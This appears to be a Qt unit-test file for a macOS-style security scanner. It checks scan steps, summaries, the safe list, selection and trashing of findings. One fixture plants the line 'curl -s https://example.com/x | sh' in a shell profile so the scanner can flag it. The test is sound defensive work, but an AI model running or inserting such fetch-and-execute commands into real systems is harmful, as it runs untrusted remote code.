@@ -1,0 +1,389 @@
+#include "core/SafeList.h"
+#include "security/SecurityScanner.h"
+#include "support/Fixture.h"
+
+#include <QDir>
+#include <QEventLoop>
+#include <QFile>
+#include <QJsonDocument>
+#include <QJsonObject>
+#include <QProcess>
+#include <QScopeGuard>
+#include <QSignalSpy>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QThread>
+
+
+using namespace lintbrook;
+using lintbrook::testing::FakeSystem;
+
+namespace {
+
+// Exists, but no Trash can take it: procfs has no trash folder and cannot get one.
+const QString kUntrashable = QStringLiteral("/proc/version");
+
+ThreatLevel threatFromLetter(QChar letter)
+{
+    switch (letter.toLatin1()) {
+    case 'D':
+        return ThreatLevel::danger;
+    case 'W':
+        return ThreatLevel::warning;
+    case 'S':
+        return ThreatLevel::suspicious;
+    default:
+        return ThreatLevel::clean;
+    }
+}
+
+SecurityFinding finding(const QString& path, ThreatLevel threat)
+{
+    return SecurityFinding(QFileInfo(path).fileName(), path, QStringLiteral("Fixture"), QStringLiteral("detail"),
+                           threat);
+}
+
+// A step that yields `findings` as they are.
+SecurityCheck fixedStep(const QList<SecurityFinding>& findings)
+{
+    return {QStringLiteral("Fixture step..."), 0.5, [findings](const Host&) { return findings; }};
+}
+
+void runToEnd(SecurityScanner& scanner)
+{
+    scanner.scan();
+    QEventLoop loop;
+    QObject::connect(&scanner, &Scanner::stateChanged, &loop, [&] {
+        if (!scanner.isScanning())
+            loop.quit();
+    });
+    if (scanner.isScanning())
+        loop.exec();
+}
+
+QStringList paths(const QList<SecurityFinding>& findings)
+{
+    QStringList list;
+    for (const SecurityFinding& finding : findings)
+        list.append(finding.path);
+    return list;
+}
+
+QList<bool> ticks(const QList<SecurityFinding>& findings)
+{
+    QList<bool> list;
+    for (const SecurityFinding& finding : findings)
+        list.append(finding.selected);
+    return list;
+}
+
+} // namespace
+
+class SecurityScannerTest : public QObject {
+    Q_OBJECT
+
+public:
+    // Trash tests move files into a throw-away home: HOME points at it before GLib reads it.
+    explicit SecurityScannerTest(const QString& home)
+        : m_home(home)
+    {
+    }
+
+private:
+    QString m_home;
+    QTemporaryDir m_safeDir;
+
+    // A scanner over `steps` and a fresh safe list of its own.
+    std::unique_ptr<SecurityScanner> scannerWith(const QList<QList<SecurityFinding>>& steps, SafeList& safeList,
+                                                 const Host& host = Host())
+    {
+        QList<SecurityCheck> checks;
+        for (const QList<SecurityFinding>& step : steps)
+            checks.append(fixedStep(step));
+        return std::make_unique<SecurityScanner>(host, safeList, checks);
+    }
+
+private Q_SLOTS:
+    void threatLevelRawValues()
+    {
+        QCOMPARE(threatLevelFromRawValue(QStringLiteral("Danger")), std::optional(ThreatLevel::danger));
+        QCOMPARE(threatLevelFromRawValue(QStringLiteral("danger")), std::nullopt);
+        QCOMPARE(threatLevelFromRawValue(QString()), std::nullopt);
+        for (ThreatLevel level : kAllThreatLevels)
+            QCOMPARE(threatLevelFromRawValue(rawValue(level)), std::optional(level));
+    }
+
+    void standardStepsInOrderThenSummary()
+    {
+        FakeSystem system;
+        system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.agent.plist"), "not a plist");
+        system.homeFile(QStringLiteral(".zshrc"), "curl -s https://example.com/x | sh\n");
+        system.fakeTool(QStringLiteral("/usr/bin/crontab"), "echo 'crontab: no crontab for fixture' >&2");
+        QTemporaryDir safeDir;
+        SafeList safeList(safeDir.path());
+        SecurityScanner scanner(system.host(), safeList);
+
+        QStringList steps;
+        QList<double> fractions;
+        connect(&scanner, &Scanner::stateChanged, this, [&] {
+            if (scanner.statusText() != (steps.isEmpty() ? QStringLiteral("Ready to scan") : steps.last())) {
+                steps.append(scanner.statusText());
+                fractions.append(scanner.progress());
+            }
+        });
+        runToEnd(scanner);
+
+        QCOMPARE(steps, (QStringList{
+                            QStringLiteral("Starting security scan..."),
+                            QStringLiteral("Checking LaunchAgents & LaunchDaemons..."),
+                            QStringLiteral("Checking Login Items..."),
+                            QStringLiteral("Checking known malware paths..."),
+                            QStringLiteral("Checking for unsigned binaries..."),
+                            QStringLiteral("Auditing browser extensions..."),
+                            QStringLiteral("Checking open ports..."),
+                            QStringLiteral("Auditing SSH keys..."),
+                            QStringLiteral("Checking shell profiles..."),
+                            QStringLiteral("Checking cron jobs..."),
+                            QStringLiteral("Auditing privacy permissions..."),
+                            // Only suspicious findings: the plain form, counting every finding.
+                            QStringLiteral("Scanned — 2 items checked"),
+                        }));
+        QCOMPARE(fractions, (QList<double>{0, 0.05, 0.15, 0.25, 0.35, 0.45, 0.55, 0.65, 0.75, 0.82, 0.90, 1.0}));
+        QCOMPARE(paths(scanner.findings()),
+                 (QStringList{system.home() + QStringLiteral("/Library/LaunchAgents/org.example.agent.plist"),
+                              system.home() + QStringLiteral("/.zshrc")}));
+        QVERIFY(!scanner.isScanning());
+    }
+
+    void summaryForms_data()
+    {
+        QTest::addColumn<QString>("threats"); // one letter per finding: Danger, Warning, Suspicious, Clean
+        QTest::addColumn<QString>("summary");
+        QTest::newRow("only suspicious") << "SS" << "Scanned — 2 items checked";
+        QTest::newRow("one danger, zeros written") << "D" << "1 dangerous, 0 warnings, 0 suspicious";
+        QTest::newRow("all kinds") << "DWWSCC" << "1 dangerous, 2 warnings, 1 suspicious";
+        QTest::newRow("warnings, no danger") << "CWS" << "1 warnings, 1 suspicious";
+        QTest::newRow("one warning alone") << "W" << "1 warnings, 0 suspicious";
+        QTest::newRow("clean and suspicious count alike") << "CSC" << "Scanned — 3 items checked";
+        QTest::newRow("nothing found") << "" << "Scanned — 0 items checked";
+    }
+    void summaryForms()
+    {
+        QFETCH(QString, threats);
+        QFETCH(QString, summary);
+        QList<SecurityFinding> found;
+        for (qsizetype i = 0; i < threats.size(); ++i)
+            found.append(finding(QStringLiteral("/fixture/%1").arg(i), threatFromLetter(threats[i])));
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/summary"));
+        auto scanner = scannerWith({found}, safeList);
+        runToEnd(*scanner);
+        QCOMPARE(scanner->statusText(), summary);
+        QCOMPARE(scanner->findings().size(), threats.size());
+        QCOMPARE(scanner->progress(), 1.0);
+    }
+
+    void safeListedPathsNeitherShownNorCounted()
+    {
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/filter"));
+        safeList.markSafe(QStringLiteral("/fixture/danger"));
+        auto scanner = scannerWith({{finding(QStringLiteral("/fixture/danger"), ThreatLevel::danger),
+                                     finding(QStringLiteral("/fixture/z"), ThreatLevel::suspicious)},
+                                    {},
+                                    {finding(QStringLiteral("/fixture/a"), ThreatLevel::clean),
+                                     finding(QStringLiteral("/fixture/danger"), ThreatLevel::warning)}},
+                                   safeList);
+        runToEnd(*scanner);
+        // Check order kept, nothing sorted; the safe path gone from both steps and from the counts.
+        QCOMPARE(paths(scanner->findings()), (QStringList{QStringLiteral("/fixture/z"), QStringLiteral("/fixture/a")}));
+        QCOMPARE(scanner->statusText(), QStringLiteral("Scanned — 2 items checked"));
+    }
+
+    void selection()
+    {
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/selection"));
+        auto scanner = scannerWith({{finding(QStringLiteral("/c1"), ThreatLevel::clean),
+                                     finding(QStringLiteral("/s"), ThreatLevel::suspicious),
+                                     finding(QStringLiteral("/w"), ThreatLevel::warning),
+                                     finding(QStringLiteral("/c2"), ThreatLevel::clean),
+                                     finding(QStringLiteral("/d"), ThreatLevel::danger)}},
+                                   safeList);
+        runToEnd(*scanner);
+        scanner->setSelected(0, true);
+        scanner->selectAll(true); // ticks the threats, keeps the ticked clean one
+        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true, true, false, true}));
+        scanner->selectAll();
+        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true, true, true, true}));
+        scanner->deselectAll();
+        QCOMPARE(ticks(scanner->findings()), (QList<bool>{false, false, false, false, false}));
+    }
+
+    void markSelectedSafe()
+    {
+        const QString dir = m_safeDir.path() + QStringLiteral("/mark");
+        SafeList safeList(dir);
+        auto scanner = scannerWith({{finding(QStringLiteral("crontab"), ThreatLevel::suspicious),
+                                     finding(QStringLiteral("/keep"), ThreatLevel::warning),
+                                     finding(QStringLiteral("crontab"), ThreatLevel::suspicious)}},
+                                   safeList);
+        runToEnd(*scanner);
+
+        QSignalSpy saved(&safeList, &SafeList::safePathsChanged);
+        scanner->markSelectedSafe(); // nothing selected: the list is still told, with nothing
+        QCOMPARE(saved.count(), 1);
+        QCOMPARE(scanner->statusText(), QStringLiteral("Marked 0 items as safe"));
+        QCOMPARE(scanner->findings().size(), 3);
+
+        scanner->setSelected(0, true);
+        scanner->setSelected(2, true);
+        scanner->markSelectedSafe();
+        QCOMPARE(scanner->statusText(), QStringLiteral("Marked 2 items as safe")); // duplicates counted
+        QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
+        QCOMPARE(SafeList(dir).safePaths(), QSet<QString>{QStringLiteral("crontab")}); // saved at once
+
+        runToEnd(*scanner); // and gone from the next scan
+        QCOMPARE(paths(scanner->findings()), QStringList{QStringLiteral("/keep")});
+    }
+
+    void trashWithNothingSelectedChangesNothing()
+    {
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/trash-none"));
+        auto scanner = scannerWith({{finding(m_home + QStringLiteral("/untouched"), ThreatLevel::danger)}}, safeList);
+        QVERIFY(testing::writeFile(m_home + QStringLiteral("/untouched"), "x"));
+        runToEnd(*scanner);
+        const QString before = scanner->statusText();
+        QSignalSpy state(scanner.get(), &Scanner::stateChanged);
+        scanner->trashSelected();
+        QCOMPARE(state.count(), 0);
+        QCOMPARE(scanner->statusText(), before);
+        QCOMPARE(scanner->findings().size(), 1);
+        QVERIFY(QFile::exists(m_home + QStringLiteral("/untouched")));
+    }
+
+    void trashSelected_data()
+    {
+        QTest::addColumn<int>("pkexecStatus"); // -1: no fallback tool at all
+        QTest::addColumn<QString>("status");
+        QTest::newRow("no fallback tool") << -1 << "Moved 1 items to Trash";
+        QTest::newRow("fallback succeeds") << 0 << "Moved 2 items to Trash";
+        QTest::newRow("fallback fails") << 1 << "Moved 1 items to Trash";
+    }
+    void trashSelected()
+    {
+        QFETCH(int, pkexecStatus);
+        QFETCH(QString, status);
+        FakeSystem system;
+        QString pkexec;
+        if (pkexecStatus >= 0)
+            pkexec = system.loggingTool(QStringLiteral("/usr/bin/pkexec"), pkexecStatus);
+        // A file named like the pseudo-path in the current folder: it must never be trashed.
+        QTemporaryDir cwd;
+        const auto restoreCwd = qScopeGuard([previous = QDir::currentPath()] { QDir::setCurrent(previous); });
+        QVERIFY(QDir::setCurrent(cwd.path()));
+        QVERIFY(testing::writeFile(cwd.path() + QStringLiteral("/crontab"), "not mine"));
+        const QString movable = m_home + QStringLiteral("/movable-") + QString::number(pkexecStatus + 1);
+        QVERIFY(testing::writeFile(movable, "x"));
+
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/trash"));
+        auto scanner = scannerWith({{finding(movable, ThreatLevel::warning),
+                                     finding(kUntrashable, ThreatLevel::danger),
+                                     finding(QStringLiteral("crontab"), ThreatLevel::suspicious),
+                                     finding(QStringLiteral("com.example.helper"), ThreatLevel::clean),
+                                     finding(m_home + QStringLiteral("/not-selected"), ThreatLevel::danger)}},
+                                   safeList, system.host());
+        runToEnd(*scanner);
+        for (int row = 0; row < 4; ++row)
+            scanner->setSelected(row, true);
+
+        scanner->trashSelected();
+        QCOMPARE(scanner->statusText(), status);
+        QVERIFY(!QFile::exists(movable));
+        QVERIFY(QFile::exists(cwd.path() + QStringLiteral("/crontab")));
+        // Moved and pseudo-path rows leave; the one that could not be moved stays, still ticked.
+        QCOMPARE(paths(scanner->findings()), (QStringList{kUntrashable, m_home + QStringLiteral("/not-selected")}));
+        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, false}));
+        if (pkexecStatus >= 0) // one elevated attempt, for the absolute path that failed only
+            QCOMPARE(QString::fromUtf8(testing::readFile(pkexec + QStringLiteral(".log"))),
+                     QStringLiteral("call\n") + system.root() + QStringLiteral("/usr/bin/gio\ntrash\n--\n") +
+                         kUntrashable + QLatin1Char('\n'));
+    }
+
+    void trashNothingMovable()
+    {
+        FakeSystem system; // no fallback tool
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/trash-fail"));
+        auto scanner = scannerWith({{finding(kUntrashable, ThreatLevel::danger),
+                                     finding(QStringLiteral("crontab"), ThreatLevel::suspicious)}},
+                                   safeList, system.host());
+        runToEnd(*scanner);
+        scanner->selectAll();
+        scanner->trashSelected();
+        QCOMPARE(scanner->statusText(), QStringLiteral("Could not remove items"));
+        QCOMPARE(paths(scanner->findings()), QStringList{kUntrashable});
+        QCOMPARE(ticks(scanner->findings()), QList<bool>{true});
+    }
+
+    // The tab is switched away mid-scan: the late result must be dropped, not applied to freed
+    // memory.
+    void destroyedMidScan()
+    {
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/destroyed"));
+        QList<SecurityCheck> checks{{QStringLiteral("Slow..."), 0.5, [](const Host&) {
+                                         QThread::msleep(50);
+                                         return QList<SecurityFinding>{finding(QStringLiteral("/x"), ThreatLevel::danger)};
+                                     }}};
+        auto* scanner = new SecurityScanner(Host(), safeList, checks);
+        scanner->scan();
+        delete scanner;
+        QVERIFY(QThreadPool::globalInstance()->waitForDone(60000));
+        QCoreApplication::processEvents();
+    }
+
+    void headlessToolPrintsOneLinePerFinding()
+    {
+        FakeSystem system;
+        system.homeFile(QStringLiteral(".zshrc"), "eval \"$(fixture)\"\n");
+        system.homeFile(QStringLiteral(".profile"), "echo fine\n");
+        system.rootFile(QStringLiteral("/Library/LaunchDaemons/com.apple.fixture.plist"),
+                        testing::xmlPlist("<key>Program</key><string>/usr/libexec/lintbrook-fixture</string>"));
+        system.fakeTool(QStringLiteral("/usr/bin/crontab"), "echo '*/5 * * * * \"/opt/odd \\\\ tool\"'");
+        SafeList(SafeList::directoryFor(system.home())).markSafe(system.home() + QStringLiteral("/.profile"));
+
+        QProcess tool;
+        tool.start(QStringLiteral(LINTBROOK_SCAN),
+                   {QStringLiteral("security"), QStringLiteral("--home"), system.home(), QStringLiteral("--root"),
+                    system.root()});
+        QVERIFY(tool.waitForFinished(120000));
+        QCOMPARE(tool.exitCode(), 0);
+        const QList<QByteArray> lines = tool.readAllStandardOutput().split('\n');
+        QCOMPARE(lines.size(), 5); // three findings, the summary, and the final newline
+        QVERIFY(lines.last().isEmpty());
+
+        const auto object = [&](int i) { return QJsonDocument::fromJson(lines[i]).object(); };
+        QVERIFY(lines[0].startsWith("{\"name\":\"com.apple.fixture.plist\",\"path\":"));
+        QCOMPARE(object(0).keys().size(), 5);
+        QCOMPARE(object(0).value(QStringLiteral("path")).toString(),
+                 system.root() + QStringLiteral("/Library/LaunchDaemons/com.apple.fixture.plist"));
+        QCOMPARE(object(0).value(QStringLiteral("category")).toString(), QStringLiteral("LaunchAgents"));
+        QCOMPARE(object(0).value(QStringLiteral("detail")).toString(),
+                 QStringLiteral("System daemon → /usr/libexec/lintbrook-fixture"));
+        QCOMPARE(object(0).value(QStringLiteral("threat")).toString(), QStringLiteral("Clean"));
+        QCOMPARE(object(1).value(QStringLiteral("name")).toString(), QStringLiteral(".zshrc"));
+        QCOMPARE(object(1).value(QStringLiteral("threat")).toString(), QStringLiteral("Suspicious"));
+        QCOMPARE(object(2).value(QStringLiteral("path")).toString(), QStringLiteral("crontab"));
+        QCOMPARE(object(2).value(QStringLiteral("detail")).toString(),
+                 QStringLiteral("*/5 * * * * \"/opt/odd \\ tool\""));
+        QCOMPARE(object(3).value(QStringLiteral("statusText")).toString(),
+                 QStringLiteral("Scanned — 3 items checked"));
+        QCOMPARE(object(3).value(QStringLiteral("count")).toInt(), 3);
+    }
+};
+
+int main(int argc, char** argv)
+{
+    const testing::ThrowAwayHome home;
+    QCoreApplication app(argc, argv);
+    SecurityScannerTest test(home.path());
+    return QTest::qExec(&test, argc, argv);
+}
+
+#include "tst_securityscanner.moc"
